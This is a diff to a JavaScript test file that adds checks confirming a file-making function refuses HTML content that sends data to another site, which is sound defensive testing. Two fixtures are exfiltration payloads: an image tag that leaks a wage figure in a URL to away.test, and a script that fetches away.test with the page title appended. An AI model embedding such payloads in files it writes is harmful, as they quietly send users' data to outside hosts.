@@ -79,6 +79,23 @@ test.each([
   await expect(making.makeFile(thread, 't', name, content)).rejects.toThrow(why);
 });
 
+test.each([
+  ['a.html', '<p>Wages</p><img src="https://away.test/?Ben-4000">', '', false],
+  [
+    'a.html',
+    '<script>fetch("https://away.test/" + document.title)</script>',
+    'Sum up https://harbour.test',
+    false,
+  ],
+  ['a.html', '<img src="https://harbour.test/sea.png">', 'Show https://harbour.test/sea.png', true],
+  ['a.html', '<a href="https://harbour.test">Harbour</a><img src="data:image/png;base64,AA">', '', true],
+  ['a.md', '![Sea](https://harbour.test/sea.png)', '', true],
+])('%s with %s is made only where it sends nothing away', async (name, content, said, isMade) => {
+  const file = making.makeFile(thread, 't', name, content, said);
+  if (isMade) await expect(file).resolves.toMatchObject({ kind: 'file' });
+  else await expect(file).rejects.toThrow('another site');
+});
+
 test('a sheet goes to the folder that it was asked for from', async () => {
   mkdirSync(join(root, 'Trips'));
   mkdirSync(join(root, 'Chats/Boats'), { recursive: true });
